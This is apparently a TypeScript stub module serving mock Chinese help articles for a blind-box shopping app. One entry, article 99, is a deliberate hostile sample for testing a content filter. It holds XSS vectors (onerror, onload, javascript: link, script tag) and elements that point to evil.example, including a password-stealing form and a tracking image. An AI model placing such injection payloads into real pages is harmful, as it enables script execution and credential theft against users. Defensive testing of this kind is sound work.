/** Rule and help articles the stub serves, in the server's HTML. */

const ruleBanner =
  'data:image/svg+xml;base64,' +
  Buffer.from(
    '<svg xmlns="http://www.w3.org/2000/svg" width="300" height="90" viewBox="0 0 300 90">' +
      '<defs><linearGradient id="g" x1="0" x2="1"><stop offset="0" stop-color="#AE62FF"/><stop offset="1" stop-color="#57ABFF"/></linearGradient></defs>' +
      '<rect width="300" height="90" rx="12" fill="url(#g)"/>' +
      '<text x="150" y="56" font-size="30" text-anchor="middle" fill="#fff" font-family="sans-serif">开盒有惊喜</text></svg>',
  ).toString('base64');

/**
 * `content` is raw HTML, so text placed in it has to be valid markup; `articleJson` passes it on
 * unchanged.
 */
export interface StubArticle {
  article_id: number;
  title: string;
  content: string;
}

/**
 * The order of the entries has no bearing on lookups, which go by `article_id`; that is why 8 can
 * stand before 4. The picture in article 1 is a data URI built when the module loads, so it needs
 * no request of its own. The percentages there are fixed text that adds up to 100 (78.5 + 15 + 5 +
 * 1.5) and is not taken from the odds in the box catalogue. Article 99 sets `window.__hacked` to a
 * different number from 1 to 4 in each of its scripts, so a value found there tells which one ran
 * last.
 */
const list: StubArticle[] = [
  {
    article_id: 1,
    title: '盲盒玩法说明',
    content:
      '<h3>一、玩法介绍</h3>' +
      '<p>每个盲盒系列包含多个等级的商品，<span style="color:#AE62FF;font-weight:bold">开盒前无法得知具体商品</span>，开盒结果由系统随机抽取。</p>' +
      `<p style="text-align:center"><img src="${ruleBanner}" width="260" alt="开盒有惊喜"></p>` +
      '<h3>二、概率说明</h3>' +
      '<ul><li>普通款：<span style="color:#686E73">78.5%</span></li><li>高级款：<span style="color:#57ABFF">15%</span></li>' +
      '<li>史诗款：<span style="color:#AE62FF">5%</span></li><li>传说款：<span style="color:#FE115B">1.5%</span></li></ul>' +
      '<h3>三、发货说明</h3>' +
      '<ol><li>开出的商品自动存入仓库，可随时申请提货。</li><li>提货满 3 件包邮，不满 3 件需支付运费。</li><li>虚拟商品开出后直接到账，不支持提货。</li></ol>' +
      '<p>更多问题请查看<a href="https://www.example.com/help/box">帮助中心</a>，或联系在线客服。</p>',
  },
  {
    article_id: 2,
    title: '限时秒杀规则',
    content:
      '<h3>活动时间</h3><p>每日 <b>10:00</b>、<b>14:00</b>、<b>20:00</b> 三场，每场持续 2 小时。</p>' +
      '<h3>参与规则</h3><ol><li>每位用户每场限购 1 件。</li><li>秒杀商品不可使用优惠券。</li>' +
      '<li>下单后 <span style="color:#FE115B">15 分钟</span>内未支付，订单将自动取消。</li></ol>' +
      '<p style="color:#888888;font-size:12px">*本活动最终解释权归平台所有。</p>',
  },
  {
    article_id: 3,
    title: '道具卡使用说明',
    content:
      '<h3>重抽卡</h3><p>开盒后可对任意一件商品使用，重新抽取一次，<em>以第二次结果为准</em>。</p>' +
      '<h3>免单卡</h3><p>购买指定盲盒时使用，本单金额全部返还为幸运币。</p>' +
      '<blockquote style="color:#686E73;border-left:3px solid #AE62FF;margin:8px 0;padding-left:8px">道具卡过期后自动失效，请在有效期内使用。</blockquote>',
  },
  {
    article_id: 8,
    title: '戳戳乐玩法说明',
    content:
      '<h3>一、怎么玩</h3>' +
      '<p>每一期摆出一格格编号盒子，每个盒子里藏着一件商品，其中<span style="color:#AE62FF;font-weight:bold">一个盒子藏着本期大奖</span>。</p>' +
      '<ol><li>点选或滑动选择想戳的盒子，一次最多 10 个。</li><li>不选盒子直接戳，系统会为你随机挑一个。</li>' +
      '<li>所有盒子被戳完后本期结束，自动进入下一期。</li></ol>' +
      '<h3>二、往期记录</h3><p>每期结束后可在「往期」中查看全部盒子的商品与得主。</p>' +
      '<p style="color:#888888;font-size:12px">*本活动最终解释权归平台所有。</p>',
  },
  {
    article_id: 4,
    title: '免单规则',
    content:
      '<h3>一、免单怎么来</h3>' +
      '<p>参与免单活动的盲盒系列，每满 2 单系统会随机抽取 1 单<span style="color:#AE62FF;font-weight:bold">全额免单</span>，免单金额原路退回。</p>' +
      '<h3>二、免单榜</h3><ol><li>榜单按本周免单次数排名，每周一 00:00 重置。</li><li>手机号已做隐私处理。</li></ol>' +
      '<p style="color:#888888;font-size:12px">*本活动最终解释权归平台所有。</p>',
  },
  {
    article_id: 5,
    title: '新人七日签到规则',
    content:
      '<h3>签到方式</h3><p>活动期间每天打开一次指定的免费盲盒即算签到成功。</p>' +
      '<h3>奖励说明</h3><ol><li>连续签到满 7 天可领取<b>神秘大奖</b>。</li><li>中断后从第 1 天重新开始。</li></ol>' +
      '<p style="color:#888888;font-size:12px">*本活动最终解释权归平台所有。</p>',
  },
  {
    // A hostile sample: the app must show its text and run none of it.
    article_id: 99,
    title: '异常内容样本',
    content:
      '<h3>安全检查</h3><p>本文仅用于检查内容过滤。</p>' +
      '<img src="x" onerror="window.__hacked=1">' +
      '<svg onload="window.__hacked=2"><circle r="3"/></svg>' +
      '<a href="javascript:window.__hacked=3">点我领取</a>' +
      '<iframe src="https://evil.example/"></iframe>' +
      '<script>window.__hacked=4</script>' +
      '<p style="background:url(https://evil.example/track.png)">背景追踪</p>' +
      '<form action="https://evil.example/steal"><input name="pwd"></form>',
  },
];

/**
 * Built once from the list. Keys are numbers, so an id that arrives as text must be converted
 * before the lookup; `get` gives undefined for an unknown id. If two entries shared an id, the
 * later one would silently win.
 */
export const articles = new Map(list.map((article) => [article.article_id, article]));

/** The article as the server answers it: all keys of the record, most of them unused by the app. */
export function articleJson(article: StubArticle): Record<string, unknown> {
  // Three fields come from the article and the others are the same for all of them, so two
  // articles differ just in id, title and content. The view counts fit together: 1200 virtual plus
  // 86 actual make the 1286 shown, so a change to one of the first two has to be carried into the
  // sum.
  return {
    article_id: article.article_id,
    title: article.title,
    image_id: 0,
    image_url: '',
    show_type: 10,
    category_id: 1,
    sort: 100,
    status: 1,
    virtual_views: 1200,
    actual_views: 86,
    show_views: 1286,
    is_delete: 0,
    store_id: 10001,
    create_time: '2024-05-01 10:00:00',
    update_time: '2024-05-20 18:30:00',
    content: article.content,
  };
}
